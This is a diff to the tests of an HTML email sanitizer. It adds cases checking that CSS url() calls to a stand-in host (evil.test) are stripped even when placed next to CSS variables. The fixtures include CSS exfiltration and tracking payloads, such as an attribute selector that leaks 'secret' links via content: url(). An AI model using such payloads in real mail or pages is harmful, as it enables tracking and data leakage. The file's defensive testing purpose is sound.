@@ -21,6 +21,11 @@ test.each([
     '<p style="cursor: var(--a);">a</p>',
   ],
   [
+    'an address beside a variable',
+    '<p style="mask: url(//evil.test) var(--a,); color: red">a</p>',
+    '<p style="color: red;">a</p>',
+  ],
+  [
     'the start of a film',
     '<video src="a.mp4" autoplay></video>',
     '<video src="a.mp4" preload="none"></video>',
@@ -34,6 +39,7 @@ test("a mail keeps its styles, also those of Outlook, without anything that they
     @import url(//evil.test/a.css);
     @font-face { font-family: a; src: url(//evil.test/a.woff) }
     p.MsoNormal { margin: 0px; background: url(//evil.test/a.png) }
+    b { background: url(//evil.test/c.png) var(--a,) } i { background: var(--b) }
     @media (max-width: 600px) { td { display: block } a[href*=secret] { content: url(//evil.test/b) } }
     @media (prefers-color-scheme: dark) { p { color: white } }
   --></style></head><body bgcolor="#eeeeee" onload="x()"><p class="MsoNormal">a</p></body></html>`
@@ -43,6 +49,7 @@ test("a mail keeps its styles, also those of Outlook, without anything that they
   const css = body.querySelector('style')!.textContent
   expect(css).toContain('margin: 0px')
   expect(css).toContain('td { display: block; }')
+  expect(css).toContain('background: var(--b)')
   expect(css).not.toMatch(/evil|white/)
 })
 
